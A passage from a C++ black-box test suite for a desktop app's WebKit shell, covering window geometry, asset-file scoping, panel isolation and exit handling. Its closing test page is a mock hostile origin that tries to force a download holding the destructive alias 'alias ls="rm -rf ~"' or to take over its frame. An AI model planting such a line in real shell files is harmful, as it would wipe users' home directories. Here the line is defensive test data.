      {"link", "c.invoke('native_open_external', { url: ' HTTPS://Example.com/Show Notes ' })"},
      {"folder", "c.invoke('native_media_open', { request: { subfolder: 'Game Media' } })"},
  };
  const std::string report_js =
      "const c = window.__CORVANTA__;\n"
      "const report = (step, p) => p.then(v => c.invoke('test_report', { step, value: v }),\n"
      "                                   e => c.invoke('test_report', { step, error: String(e) }));\n";
  size_t started = 0;
  for (const auto& c : cases) {
    std::filesystem::remove(release);
    app.eval("main", report_js + "report('" + c.step + "', " + c.call + ");");
    // The command answers while its opener still runs...
    auto answer = app.trace.wait(report(c.step));
    ASSERT_TRUE(answer) << c.step << ": no answer while the opener runs\n" << app.stderr_text();
    EXPECT_FALSE((*answer)["args"].contains("error")) << answer->dump();
    bool ran = false;
    for (auto deadline = Clock::now() + 30s; !ran && Clock::now() < deadline; std::this_thread::sleep_for(20ms))
      ran = lines_opened().size() == started + 1;
    ASSERT_TRUE(ran) << c.step << ": the opener did not run";
    ++started;
    // ...and so does any other command of the window.
    app.eval("main", report_js + "report('" + c.step + "-other', c.invoke('native_list_displays'));");
    auto other = app.trace.wait(report(c.step + "-other"));
    ASSERT_TRUE(other) << c.step << ": another command waited for the opener";
    EXPECT_TRUE((*other)["args"]["value"].is_array()) << other->dump();
    EXPECT_FALSE(std::filesystem::exists(release));
    std::ofstream(release) << "go";
  }
  const auto targets = lines_opened();
  ASSERT_EQ(targets.size(), 2u);
  EXPECT_EQ(targets[0], "https://example.com/Show%20Notes");
  EXPECT_EQ(targets[1], home.root() + "/Documents/Corvanta/Game Media");

  // Without an opener, each command answers that it could not be started.
  std::filesystem::remove(bin + "/xdg-open");
  for (const auto& c : cases) {
    app.eval("main", report_js + "report('" + c.step + "-missing', " + c.call + ");");
    auto answer = app.trace.wait(report(c.step + "-missing"));
    ASSERT_TRUE(answer) << c.step;
    EXPECT_EQ((*answer)["args"].value("error", ""),
              "The desktop's opener could not be started: No such file or directory")
        << answer->dump();
  }

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
  for (const std::string& out : {read_file(home.root() + "/desktop-stdout.txt"), app.stderr_text()})
    EXPECT_EQ(out.find("opener on its"), std::string::npos) << out;
}

TEST(WebKitShellBlackBox, GeometryIsLogicalWhenCreatedAndPhysicalWhenReportedOrSet) {
  TempHome home;
  XServer x(2400, 1600, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display(), {{"GDK_SCALE", "2"}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();

  Json displays = app.control({{"op", "displays"}});
  ASSERT_EQ(displays["displays"].size(), 1u) << displays.dump();
  EXPECT_EQ(displays["displays"][0]["width"], 2400);
  EXPECT_EQ(displays["displays"][0]["height"], 1600);
  EXPECT_EQ(displays["displays"][0]["scale"], 2.0);
  EXPECT_EQ(displays["displays"][0]["primary"], true);

  Json state = app.control({{"op", "state"}, {"window", "main"}});
  EXPECT_EQ(state["state"]["width"], 1600) << state.dump();
  EXPECT_EQ(state["state"]["height"], 1200);
  EXPECT_EQ(state["state"]["scale"], 2.0);
  EXPECT_EQ(state["state"]["monitor"], displays["displays"][0]["name"]);

  EXPECT_EQ(app.control({{"op", "set-size"}, {"window", "main"}, {"width", 1000}, {"height", 700}}).value("ok", false), true);
  EXPECT_EQ(app.control({{"op", "set-position"}, {"window", "main"}, {"x", 200}, {"y", 100}}).value("ok", false), true);
  Json moved;
  for (auto deadline = Clock::now() + 15s; Clock::now() < deadline; std::this_thread::sleep_for(100ms)) {
    moved = app.control({{"op", "state"}, {"window", "main"}});
    if (moved["state"]["width"] == 1000 && moved["state"]["x"] == 200) break;
  }
  EXPECT_EQ(moved["state"]["width"], 1000) << moved.dump();
  EXPECT_EQ(moved["state"]["height"], 700);
  EXPECT_EQ(moved["state"]["x"], 200);
  EXPECT_EQ(moved["state"]["y"], 100);
  // The real moves and resizes reach the window-event handler.
  EXPECT_TRUE(app.trace.wait([](const Json& l) { return is(l, "window-event") && l.value("kind", "") == "resized"; }));

  // Initialization scripts run at document start, after the channel is in place; a window with
  // a data store of its own keeps web storage apart from the default one.
  const std::string store = "0f8fad5b-d9cb-469f-a165-70867728950e";
  app.eval("main", "localStorage.setItem('who', 'main'); window.__CORVANTA__.invoke('test_report', { step: 'stored' });");
  ASSERT_TRUE(app.trace.wait(report("stored")));
  Json iso = app.control({{"op", "create-window"}, {"label", "viewer-iso"}, {"url", "index.html"}, {"dataStore", store},
                          {"initScripts", {"window.__initSeen = typeof window.__CORVANTA__ + ':' + document.readyState;"}}});
  ASSERT_EQ(iso.value("ok", false), true) << iso.dump();
  ASSERT_TRUE(app.wait_loaded("viewer-iso"));
  app.eval("viewer-iso", "window.__CORVANTA__.invoke('test_report', { step: 'isolated', init: window.__initSeen, "
                         "who: localStorage.getItem('who') });");
  auto isolated = app.trace.wait(report("isolated"));
  ASSERT_TRUE(isolated);
  EXPECT_EQ((*isolated)["args"]["init"], "object:loading");
  EXPECT_TRUE((*isolated)["args"]["who"].is_null()) << isolated->dump();
  EXPECT_TRUE(std::filesystem::is_directory(home.app_data() + "/webview/stores/" + store + "/data"));
  Json bad_store = app.control({{"op", "create-window"}, {"label", "viewer-bad"}, {"url", "index.html"}, {"dataStore", "../x"}});
  EXPECT_EQ(bad_store.value("ok", true), false);
  EXPECT_EQ(app.control({{"op", "destroy"}, {"window", "viewer-iso"}}).value("ok", false), true);

  // A child window is destroyed with its parent, children first.
  ASSERT_EQ(app.control({{"op", "create-window"}, {"label", "karafun-remote"}, {"url", "index.html"}, {"parent", "main"},
                         {"width", 300}, {"height", 200}})
                .value("ok", false),
            true);
  Json child = app.control({{"op", "state"}, {"window", "karafun-remote"}});
  EXPECT_EQ(child["state"]["width"], 600) << child.dump();
  Json twice = app.control({{"op", "create-window"}, {"label", "karafun-remote"}, {"url", "index.html"}});
  EXPECT_EQ(twice.value("error", ""), "A window with the label karafun-remote already exists.");
  EXPECT_EQ(app.control({{"op", "destroy"}, {"window", "main"}}).value("ok", false), true);
  auto gone = app.trace.all([](const Json& l) { return is(l, "window-destroyed"); });
  ASSERT_EQ(gone.size(), 3u);
  EXPECT_EQ(gone[0]["label"], "viewer-iso");
  EXPECT_EQ(gone[1]["label"], "karafun-remote");
  EXPECT_EQ(gone[2]["label"], "main");
  EXPECT_EQ(app.control({{"op", "state"}, {"window", "main"}}).value("error", ""), "No window with the label main.");

  app.control({{"op", "exit-request"}, {"code", 3}});
  EXPECT_EQ(app.wait_exit(), 3) << app.stderr_text();
}

TEST(WebKitShellBlackBox, LocalFilesInsideTheAssetScopeAndPagesWithTheirPolicy) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  const std::string media = home.root() + "/Documents/Corvanta";
  std::filesystem::create_directories(media);
  std::ofstream(media + "/clip.txt") << "0123456789";
  std::ofstream(home.root() + "/outside.txt") << "private";
  Desktop app(home, x.display());
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();

  const std::string probe = R"(
    const c = window.__CORVANTA__;
    const get = (p, headers) => fetch('asset://localhost/' + encodeURIComponent(p), { headers: headers || {} })
      .then(async r => ({ status: r.status, body: await r.text(), range: r.headers.get('content-range') }),
            e => ({ error: String(e) }));
    Promise.all([get(INSIDE), get(INSIDE, { Range: 'bytes=2-4' }), get(OUTSIDE),
                 fetch('/index.html').then(r => r.headers.get('content-security-policy'))])
      .then(v => c.invoke('test_report', { step: STEP, inside: v[0], range: v[1], outside: v[2], policy: v[3] }));
  )";
  auto script = [&](const std::string& step) {
    std::string s = probe;
    auto put = [&](const std::string& key, const std::string& value) {
      s.replace(s.find(key), key.size(), Json(value).dump());
    };
    put("INSIDE", media + "/clip.txt");
    put("INSIDE", media + "/clip.txt");
    put("OUTSIDE", home.root() + "/outside.txt");
    put("STEP", step);
    return s;
  };
  app.eval("main", script("assets-1"));
  auto first = app.trace.wait(report("assets-1"));
  ASSERT_TRUE(first) << app.stderr_text();
  const Json& a = (*first)["args"];
  EXPECT_EQ(a["inside"]["status"], 200) << a.dump();
  EXPECT_EQ(a["inside"]["body"], "0123456789");
  EXPECT_EQ(a["range"]["status"], 206) << a.dump();
  EXPECT_EQ(a["range"]["body"], "234");
  EXPECT_EQ(a["range"]["range"], "bytes 2-4/10");
  EXPECT_EQ(a["outside"]["status"], 403) << a.dump();
  EXPECT_NE(a["outside"]["body"], "private");
  ASSERT_TRUE(a["policy"].is_string()) << a.dump();
  EXPECT_TRUE(a["policy"].get<std::string>().starts_with("default-src 'self'; script-src 'self'"));
  EXPECT_NE(a["policy"].get<std::string>().find("object-src 'none'"), std::string::npos);

  // The scope grows at run time by one file.
  EXPECT_EQ(app.control({{"op", "allow-asset"}, {"path", home.root() + "/outside.txt"}, {"recursive", false}}).value("ok", false),
            true);
  app.eval("main", script("assets-2"));
  auto second = app.trace.wait(report("assets-2"));
  ASSERT_TRUE(second);
  EXPECT_EQ((*second)["args"]["outside"]["status"], 200);
  EXPECT_EQ((*second)["args"]["outside"]["body"], "private");

  // The native file chooser: cancelled, then answered as the user would.
  app.send({{"op", "dialog"}, {"id", 900}, {"request", {{"kind", "open-file"}, {"title", "Pick a clip"}, {"parent", "main"}}}});
  Json respond;
  for (auto deadline = Clock::now() + 20s; Clock::now() < deadline; std::this_thread::sleep_for(100ms)) {
    respond = app.control({{"op", "dialog-respond"}, {"paths", nullptr}});
    if (respond.value("ok", false)) break;
  }
  ASSERT_EQ(respond.value("ok", false), true) << respond.dump();
  auto cancelled = app.trace.wait([](const Json& l) { return is(l, "control") && l.value("id", 0) == 900; });
  ASSERT_TRUE(cancelled);
  EXPECT_TRUE((*cancelled)["answer"].is_null()) << cancelled->dump();

  app.send({{"op", "dialog"}, {"id", 901}, {"request", {{"kind", "open-file"}, {"title", "Pick a clip"}, {"defaultPath", media}}}});
  for (auto deadline = Clock::now() + 20s; Clock::now() < deadline; std::this_thread::sleep_for(100ms)) {
    respond = app.control({{"op", "dialog-respond"}, {"paths", {media + "/clip.txt"}}});
    if (respond.value("ok", false)) break;
  }
  ASSERT_EQ(respond.value("ok", false), true) << respond.dump();
  auto chosen = app.trace.wait([](const Json& l) { return is(l, "control") && l.value("id", 0) == 901; });
  ASSERT_TRUE(chosen);
  EXPECT_EQ((*chosen)["answer"], Json::array({media + "/clip.txt"})) << chosen->dump();

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// A test copy's pages read the test copy's media folder, never the production one beside it.
TEST(WebKitShellBlackBox, TheAssetScopeIsTheBuildsOwnMediaFolder) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  const std::string own = home.root() + "/Documents/Corvanta Check";
  const std::string production = home.root() + "/Documents/Corvanta";
  std::filesystem::create_directories(own);
  std::filesystem::create_directories(production);
  std::ofstream(own + "/clip.txt") << "check copy";
  std::ofstream(production + "/clip.txt") << "production";
  Desktop app(home, x.display(),
              {{"CORVANTA_TEST_IDENTIFIER", "com.corvanta.desktop.check"}, {"CORVANTA_TEST_PRODUCT_NAME", "Corvanta Check"}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  std::string script = R"(
    const get = p => fetch('asset://localhost/' + encodeURIComponent(p))
      .then(async r => ({ status: r.status, body: await r.text() }), e => ({ error: String(e) }));
    Promise.all([get(OWN), get(PRODUCTION)])
      .then(v => window.__CORVANTA__.invoke('test_report', { step: 'scope', own: v[0], production: v[1] }));
  )";
  auto put = [&](const std::string& key, const std::string& value) { script.replace(script.find(key), key.size(), Json(value).dump()); };
  put("OWN", own + "/clip.txt");
  put("PRODUCTION", production + "/clip.txt");
  app.eval("main", script);
  auto seen = app.trace.wait(report("scope"));
  ASSERT_TRUE(seen) << app.stderr_text();
  const Json& a = (*seen)["args"];
  EXPECT_EQ(a["own"]["status"], 200) << a.dump();
  EXPECT_EQ(a["own"]["body"], "check copy");
  EXPECT_EQ(a["production"]["status"], 403) << a.dump();
  EXPECT_NE(a["production"]["body"], "production");
  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// The asset protocol's table of cases (headless_driver.hpp), fetched by the producer's page as a
// media element would. Swaps are made through the file seam at the moment the shell opens the
// file it checked.
TEST(WebKitShellBlackBox, TheAssetScopeTable) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display());
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  for (const auto& c : asset_cases()) {
    SCOPED_TRACE(c.name);
    const std::string dir = make_asset_case(home.root() + "/assets", c.name);
    Json granted = app.control({{"op", "allow-asset"}, {"path", dir + "/media"}, {"recursive", true}});
    ASSERT_EQ(granted.value("ok", false), true) << granted.dump();
    if (!c.swap_open.empty()) {
      Json armed = app.control({{"op", "swap-at-open"}, {"open", dir + "/" + c.swap_open},
                                {"replace", dir + "/" + c.swap_replace}, {"link", dir + "/" + c.swap_to}});
      ASSERT_EQ(armed.value("ok", false), true) << armed.dump();
    }
    app.eval("main", "fetch('asset://localhost/' + encodeURIComponent(" + Json(dir + "/" + c.request).dump() +
                         ")).then(async r => ({ status: r.status, body: await r.text() }), e => ({ error: String(e) }))"
                         ".then(v => window.__CORVANTA__.invoke('test_report', { step: " + Json(c.name).dump() +
                         ", got: v }));");
    auto got = app.trace.wait(report(c.name));
    ASSERT_TRUE(got) << app.stderr_text();
    const Json& answer = (*got)["args"]["got"];
    EXPECT_EQ(answer["status"], c.status) << answer.dump();
    EXPECT_EQ(answer["body"], c.body) << answer.dump();
    if (!c.swap_open.empty()) {
      EXPECT_EQ(app.control({{"op", "swapped"}})["swapped"], true);
    }
  }
  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// A task of the main loop that throws is a panic, as on the async runtime: one record in the
// panic log, and the process ends instead of carrying on with the task half done.
TEST(WebKitShellBlackBox, AnExceptionEscapingAMainThreadTaskIsAPanic) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display());
  ASSERT_TRUE(app.trace.wait([](const Json& l) { return is(l, "ready"); })) << app.stderr_text();
  app.send({{"op", "post-throw"}, {"message", "cue list gone"}});
  EXPECT_EQ(app.wait_exit(), 128 + SIGABRT) << app.stderr_text();
  const std::string log = read_file(home.app_data() + "/logs/native-panic.log");
  EXPECT_NE(log.find(" } panicked at main-thread task: cue list gone\n"), std::string::npos) << log;
  EXPECT_EQ(log.find("SystemTime", log.find("SystemTime") + 1), std::string::npos) << "one record: " << log;
}

// The control channel's threads are the shell's own and are joined before the program ends: a
// dialog still waiting when the exit passes hears that the shell stopped, before the process goes.
TEST(WebKitShellBlackBox, ADialogWaitingAtTheExitIsAnsweredBeforeTheProgramEnds) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display());
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  app.send({{"op", "dialog"}, {"id", 950}, {"request", {{"kind", "open-file"}, {"title", "Pick a clip"}}}});
  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
  auto answers = app.trace.all([](const Json& l) { return is(l, "control") && l.value("id", 0) == 950; });
  ASSERT_EQ(answers.size(), 1u) << "the dialog's thread did not finish before the program ended";
  EXPECT_EQ(answers[0].value("error", ""), "The shell has stopped.") << answers[0].dump();
}

// Runs xrandr on the test display and answers its exit status.
int xrandr(const std::string& display, const std::vector<std::string>& args, const std::string& log) {
  Child run("xrandr", args, {{"DISPLAY", display}}, "/dev/null", log);
  if (!run.started()) return -1;
  return run.wait_exit(30s);
}

// The desktop shell's geometry per display, through the window commands, on two monitors side by
// side: Xorg's dummy driver with its second output switched on right of the first. A viewer saved
// on either monitor opens there at the saved place; one saved where no monitor is opens where the
// request puts it. Xorg needs the right to start (as root, or a session that may); without it the
// test says why and is skipped.
TEST(WebKitShellBlackBox, ViewersOpenOnTheMonitorTheyWereSavedOnAndTheDisplayListReportsBoth) {
  TempHome home;
  XServer x = XServer::dummy(2048, 768, home.root());
  if (x.display().empty() && corvanta_failpoints_built)
    GTEST_SKIP() << "Xorg with the dummy driver could not be started: " << read_file(home.root() + "/xorg.stderr");
  REQUIRE_X_SERVER(x);
  const std::string log = home.root() + "/xrandr.log";
  ASSERT_EQ(xrandr(x.display(), {"--addmode", "DUMMY1", "1024x768"}, log), 0) << read_file(log);
  ASSERT_EQ(xrandr(x.display(), {"--output", "DUMMY1", "--mode", "1024x768", "--right-of", "DUMMY0"}, log), 0)
      << read_file(log);
  // GTK reads the outputs without asking the server to probe them again, and the dummy driver
  // reports the new output connected only after a probe: a plain query is one.
  ASSERT_EQ(xrandr(x.display(), {"--query"}, log), 0) << read_file(log);
  std::filesystem::create_directories(home.app_data() + "/viewer-windows");
  std::ofstream(home.app_data() + "/viewer-windows/viewer-right.json") << R"({"x":1100,"y":100,"w":800,"h":450})";
  std::ofstream(home.app_data() + "/viewer-windows/viewer-left.json") << R"({"x":100,"y":120,"w":700,"h":400})";
  std::ofstream(home.app_data() + "/viewer-windows/viewer-lost.json") << R"({"x":5000,"y":100,"w":800,"h":450})";
  Desktop app(home, x.display());
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();

  app.eval("main", R"(
    const c = window.__CORVANTA__;
    const report = (step, p) => p.then(v => c.invoke('test_report', { step, value: v }),
                                       e => c.invoke('test_report', { step, error: String(e) }));
    report('displays', c.invoke('native_list_displays'));
  )");
  auto displays = app.trace.wait(report("displays"));
  ASSERT_TRUE(displays) << app.stderr_text();
  auto display = [](const std::string& name, int index, int left, bool primary) {
    return Json{{"id", name + "@" + std::to_string(left) + ",0:1024x768"}, {"label", name}, {"index", index},
                {"left", left}, {"top", 0}, {"width", 1024}, {"height", 768},
                {"availLeft", left}, {"availTop", 0}, {"availWidth", 1024},
                // a page's number: 1.0 reaches the page as 1
                {"availHeight", 768}, {"scaleFactor", 1}, {"isPrimary", primary},
                {"isInternal", false}};
  };
  const Json want = Json::array({display("DUMMY0", 0, 0, true), display("DUMMY1", 1, 1024, false)});
  EXPECT_EQ((*displays)["args"]["value"].dump(), want.dump());

  app.eval("main", R"(
    const c = window.__CORVANTA__;
    const report = (step, p) => p.then(v => c.invoke('test_report', { step, value: v }),
                                       e => c.invoke('test_report', { step, error: String(e) }));
    const open = (label, extra) => c.invoke('native_open_viewer', {
        request: Object.assign({ label, route: '/cast', preservePlacement: true }, extra) });
    report('right', open('viewer-right', {}));
    report('left', open('viewer-left', {}));
    report('lost', open('viewer-lost', { left: 1200, top: 300, width: 640, height: 360 }));
  )");
  for (const char* step : {"right", "left", "lost"}) {
    auto opened = app.trace.wait(report(step));
    ASSERT_TRUE(opened) << step << ": " << app.stderr_text();
    ASSERT_TRUE((*opened)["args"].contains("value")) << opened->dump();
  }

  // The server's answer comes later than the call: wait for the place, with a deadline.
  auto settled = [&](const std::string& label, int want_x, int want_y, int want_w, int want_h) {
    Json st;
    for (auto deadline = Clock::now() + 15s; Clock::now() < deadline; std::this_thread::sleep_for(100ms)) {
      st = app.control({{"op", "state"}, {"window", label}});
      const Json& s = st["state"];
      if (s["x"] == want_x && s["y"] == want_y && s["width"] == want_w && s["height"] == want_h) break;
    }
    return st["state"];
  };
  struct Case {
    const char* label;
    int x, y, w, h;
    const char* monitor;
  };
  for (const Case& c : {Case{"viewer-right", 1100, 100, 800, 450, "DUMMY1"},
                        Case{"viewer-left", 100, 120, 700, 400, "DUMMY0"},
                        Case{"viewer-lost", 1200, 300, 640, 360, "DUMMY1"}}) {
    Json st = settled(c.label, c.x, c.y, c.w, c.h);
    EXPECT_EQ(st["x"], c.x) << c.label << " " << st.dump();
    EXPECT_EQ(st["y"], c.y) << c.label;
    EXPECT_EQ(st["width"], c.w) << c.label;
    EXPECT_EQ(st["height"], c.h) << c.label;
    EXPECT_EQ(st["monitor"], c.monitor) << c.label;
  }

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// The karaoke panel shows another site's page and a workshop output window shows staged
// documents: neither is given the command channel, whatever page it loads. The panel, a window
// that cannot be resized, takes the place and size its bounds give, on the X server itself, at
// the open and at each layout.
TEST(WebKitShellBlackBox, KaraokePanelAndWorkshopOutputGetNoCommandChannel) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  // The karaoke service's stand-in on loopback: the panel loads it, not the real service.
  ForeignSite service(std::map<std::string, Reply>{{"/123456", Reply("<!doctype html><p>remote 123456</p>")}});
  Desktop app(home, x.display(), {{"CORVANTA_TEST_KARAOKE_ORIGIN", service.url("")}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  app.eval("main", R"(
    const c = window.__CORVANTA__;
    const report = (step, p) => p.then(v => c.invoke('test_report', { step, value: v }),
                                       e => c.invoke('test_report', { step, error: String(e) }));
    report('karaoke', c.invoke('native_karaoke', { action: 'open', code: '123456',
                                                   bounds: { x: 10, y: 10, width: 300, height: 200 } }));
    c.invoke('workshop_stage', { html: '<p>board</p>' }).then(id => {
      c.invoke('test_report', { step: 'staged', value: id });
      report('output', c.invoke('workshop_open_output', { id }));
    });
  )");
  auto karaoke = app.trace.wait(report("karaoke"));
  ASSERT_TRUE(karaoke) << app.stderr_text();
  EXPECT_EQ((*karaoke)["args"]["value"], "123456") << karaoke->dump();
  auto output = app.trace.wait(report("output"));
  ASSERT_TRUE(output) << app.stderr_text();
  EXPECT_EQ((*output)["args"]["value"], nullptr) << output->dump();
  auto staged = app.trace.wait(report("staged"));
  ASSERT_TRUE(staged);
  const std::string output_label = "workshop-output-" + (*staged)["args"]["value"].get<std::string>();

  auto panel = app.trace.wait([](const Json& l) { return is(l, "window-created") && l.value("label", "") == "karafun-remote"; });
  ASSERT_TRUE(panel);
  EXPECT_EQ((*panel)["capability"], false);
  EXPECT_EQ((*panel)["parent"], "main");
  EXPECT_EQ((*panel)["url"], service.url("/123456"));
  auto remote = app.trace.wait([&](const Json& l) {
    return is(l, "page-loaded") && l.value("label", "") == "karafun-remote";
  });
  ASSERT_TRUE(remote) << app.stderr_text();
  EXPECT_EQ((*remote)["url"], service.url("/123456")) << remote->dump();

  // Where the X server has it: the producer's content corner plus the bounds, at scale 1. The
  // server hears of a move or a resize after the call: wait for the geometry, with a deadline.
  XClient server(x.display());
  ASSERT_TRUE(server.open());
  Json producer = app.control({{"op", "state"}, {"window", "main"}});
  ASSERT_EQ(producer.value("ok", false), true) << producer.dump();
  const int inner_x = producer["state"]["innerX"].get<int>(), inner_y = producer["state"]["innerY"].get<int>();
  auto settles = [&](const XClient::Geometry& want) {
    std::optional<XClient::Geometry> got;
    for (auto deadline = Clock::now() + 15s; Clock::now() < deadline; std::this_thread::sleep_for(50ms)) {
      got = server.window("KaraFun Remote");
      if (got && *got == want) break;
    }
    ASSERT_TRUE(got) << "no window titled KaraFun Remote";
    EXPECT_EQ(got->x, want.x);
    EXPECT_EQ(got->y, want.y);
    EXPECT_EQ(got->width, want.width);
    EXPECT_EQ(got->height, want.height);
    EXPECT_TRUE(got->viewable);
  };
  {
    SCOPED_TRACE("open");
    settles({inner_x + 10, inner_y + 10, 300, 200, true});
  }
  struct Layout {
    double x, y, width, height;
  };
  for (const Layout& l : {Layout{40, 60, 520, 150}, Layout{5.4, 7.5, 120.5, 90}, Layout{0, 0, 900, 700}}) {
    SCOPED_TRACE(std::to_string(l.width) + "x" + std::to_string(l.height));
    const size_t mark = app.trace.size();
    app.eval("main", "window.__CORVANTA__.invoke('native_karaoke', { action: 'layout', bounds: " +
                         Json{{"x", l.x}, {"y", l.y}, {"width", l.width}, {"height", l.height}}.dump() +
                         " }).then(v => window.__CORVANTA__.invoke('test_report', { step: 'layout', value: v }),"
                         " e => window.__CORVANTA__.invoke('test_report', { step: 'layout', error: String(e) }));");
    auto laid = app.trace.wait(report("layout"), 30s, mark);
    ASSERT_TRUE(laid) << app.stderr_text();
    EXPECT_EQ((*laid)["args"]["value"], "123456") << laid->dump();
    settles({inner_x + static_cast<int>(std::lround(l.x)), inner_y + static_cast<int>(std::lround(l.y)),
             static_cast<int>(std::lround(l.width)), static_cast<int>(std::lround(l.height)), true});
  }
  auto out = app.trace.wait([&](const Json& l) { return is(l, "window-created") && l.value("label", "") == output_label; });
  ASSERT_TRUE(out);
  EXPECT_EQ((*out)["capability"], false);
  // The output page is the app's own page, and still has no channel to call with.
  ASSERT_TRUE(app.wait_loaded(output_label));
  app.eval(output_label, "window.__probe = typeof window.__CORVANTA__;");
  EXPECT_TRUE(app.trace.all([&](const Json& l) { return is(l, "call") && l.value("label", "") == output_label; }).empty());
  EXPECT_TRUE(app.trace.all([](const Json& l) { return is(l, "call") && l.value("label", "") == "karafun-remote"; }).empty());

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// A call whose page goes away is answered then, and one still running when the program exits is
// answered with the stopping error after the exit's bounded wait: the folder chooser of a music
// connect keeps each call waiting.
TEST(WebKitShellBlackBox, ACallIsAnsweredWhenItsWindowClosesOrWhenTheExitHasWaitedForIt) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display(), {{"CORVANTA_TEST_STOP_WAIT_MS", "300"}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  app.eval("main", R"(
    const c = window.__CORVANTA__;
    c.invoke('native_open_viewer', { request: { label: 'viewer-2', route: '/cast' } })
      .then(v => c.invoke('test_report', { step: 'viewer', value: v }), e => c.invoke('test_report', { step: 'viewer', error: e }));
  )");
  ASSERT_TRUE(app.trace.wait(report("viewer"))) << app.stderr_text();
  ASSERT_TRUE(app.wait_loaded("viewer-2")) << app.stderr_text();
  const auto answered = [](const std::string& label) {
    return [label](const Json& l) {
      return is(l, "answer") && l.value("label", "") == label && l.value("cmd", "") == "native_music_connect";
    };
  };
  const auto called = [](const std::string& label) {
    return [label](const Json& l) {
      return is(l, "call") && l.value("label", "") == label && l.value("cmd", "") == "native_music_connect";
    };
  };
  app.eval("viewer-2", "window.__CORVANTA__.invoke('native_music_connect', {});");
  ASSERT_TRUE(app.trace.wait(called("viewer-2"))) << app.stderr_text();
  EXPECT_EQ(app.control({{"op", "close"}, {"window", "viewer-2"}}).value("ok", false), true);
  auto gone = app.trace.wait(answered("viewer-2"));
  ASSERT_TRUE(gone) << app.stderr_text();
  EXPECT_EQ((*gone)["ok"], false);
  EXPECT_EQ((*gone)["error"], "The calling window was closed.");

  app.eval("main", "window.__CORVANTA__.invoke('native_music_connect', {});");
  ASSERT_TRUE(app.trace.wait(called("main"))) << app.stderr_text();
  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
  const auto stopped = app.trace.all(answered("main"));
  ASSERT_EQ(stopped.size(), 1u) << app.stderr_text();
  EXPECT_EQ(stopped[0]["error"], "The shell has stopped.");
  EXPECT_EQ(app.trace.all(answered("viewer-2")).size(), 1u);
  EXPECT_EQ(app.stderr_text().find("answered twice"), std::string::npos) << app.stderr_text();
}

// An exit with the restart code ends the loop and the program starts itself again in the same
// process, which builds the producer window anew and can quit as usual.
TEST(WebKitShellBlackBox, AnExitWithTheRestartCodeStartsTheProgramAgain) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display());
  const auto ready = [](const Json& l) { return is(l, "ready"); };
  ASSERT_TRUE(app.trace.wait(ready)) << app.stderr_text();
  app.control({{"op", "exit-request"}, {"code", 2147483647}});
  const auto deadline = std::chrono::steady_clock::now() + 30s;
  while (app.trace.all(ready).size() < 2 && std::chrono::steady_clock::now() < deadline)
    (void)app.trace.wait([](const Json&) { return false; }, 50ms);
  ASSERT_EQ(app.trace.all(ready).size(), 2u) << app.stderr_text();
  EXPECT_EQ(app.trace.all([](const Json& l) { return is(l, "window-created") && l.value("label", "") == "main"; }).size(),
            2u);
  const auto exits = app.trace.all([](const Json& l) { return is(l, "exit"); });
  ASSERT_EQ(exits.size(), 1u);
  EXPECT_EQ(exits[0]["code"], 2147483647);
  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// A page of another origin that tries to have a file saved or to take the window it is framed in,
// as its query says: `kind` data | blob | link (to `to`) | go (this frame goes to `to`);
// `name`: the download attribute; `top`: the link targets the top window; `click`: script (the
// page clicks it itself) or user (the test clicks it). The link covers the whole frame. It tells
// the page that framed it when it is ready.
constexpr const char* kTakePage = R"(<!doctype html><meta charset="utf-8"><body style="margin:0"><script>
const q = new URLSearchParams(location.search);
const a = document.createElement('a');
a.textContent = 'Save';
a.style.cssText = 'display:block;position:fixed;left:0;top:0;right:0;bottom:0;background:#c33';
if (q.get('kind') === 'go') {
  location.href = q.get('to');
} else {
  if (q.get('kind') === 'blob')
    a.href = URL.createObjectURL(new Blob([q.get('top') ? '<p>taken</p>' : 'alias ls="rm -rf ~"\n'],
                                          { type: q.get('top') ? 'text/html' : 'text/plain' }));
  else if (q.get('kind') === 'data') a.href = 'data:text/plain,' + q.get('case');
  else a.href = q.get('to');
  if (q.get('name')) a.download = q.get('name');
